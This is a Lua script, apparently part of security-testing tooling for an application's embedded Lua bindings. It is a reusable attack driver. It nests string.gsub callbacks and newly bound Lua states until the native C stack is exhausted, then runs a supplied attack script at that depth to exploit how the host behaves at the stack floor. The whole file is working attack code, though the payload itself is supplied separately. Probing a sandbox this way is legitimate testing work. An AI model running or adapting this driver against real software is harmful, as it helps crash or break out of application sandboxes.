-- Reaches the native stack's floor through the doors, as an attacker would, then runs the attack there.
-- In each state: gsubs nested `descend_levels` deep (each a door), and at the innermost a new bound state,
-- into which it runs itself again (CLua.Run, a door). Every tenth level catches a door's refusal below
-- it; the first to catch one runs the attack there, in a fresh state whose count of nested C calls is
-- unspent (or, when even that one is refused, in its own): attack_source, an attack's script with the
-- globals it needs set first, then attack(). The attack's own end is reported by its state and goes no
-- further. States are named (state_name), so the attack's Lua widgets find theirs. Set before running:
-- attack_source; descend_levels if not 150.
descend_source = descend_source or [==[
local levels = descend_levels or 150
local depth = (descend_depth or 0) + 1
local function quoted(text) return string.format('%q', text) end
local function attack_fresh()
    local name = 'descend' .. depth .. '_attack'
    local fresh = ko.lua.CLua(name, false)
    ko.lua.BindKO(fresh)
    if fresh.Run(std.string('state_name = ' .. quoted(name))) then
        fresh.Run(std.string('state_name = ' .. quoted(name) .. '\n' .. attack_source .. '\nattack()'))
    else
        assert(loadstring(attack_source))()
        pcall(attack)
    end
end
local refused, attacked
local function deeper(n)
    if n == 0 then
        local name = 'descend' .. depth
        local inner = ko.lua.CLua(name, false)
        ko.lua.BindKO(inner)
        local given = 'descend_levels = ' .. levels .. '\ndescend_depth = ' .. depth .. '\nstate_name = ' ..
            quoted(name) .. '\nattack_source = ' .. quoted(attack_source) .. '\ndescend_source = ' ..
            quoted(descend_source) .. '\n'
        refused = not inner.Run(std.string(given .. descend_source))
        return 'a'
    end
    local step = function() return deeper(n - 1) end
    if n % 10 ~= 0 then return (('a'):gsub('a', step)) end
    local ok, message = pcall(string.gsub, 'a', 'a', step)
    if refused or not ok and string.find(tostring(message), 'native stack exhausted', 1, true) then
        if not attacked then
            attacked = true
            attack_fresh()
        end
    elseif not ok then
        error(message, 0)
    end
    return 'a'
end
deeper(levels)
]==]
assert(loadstring(descend_source))()
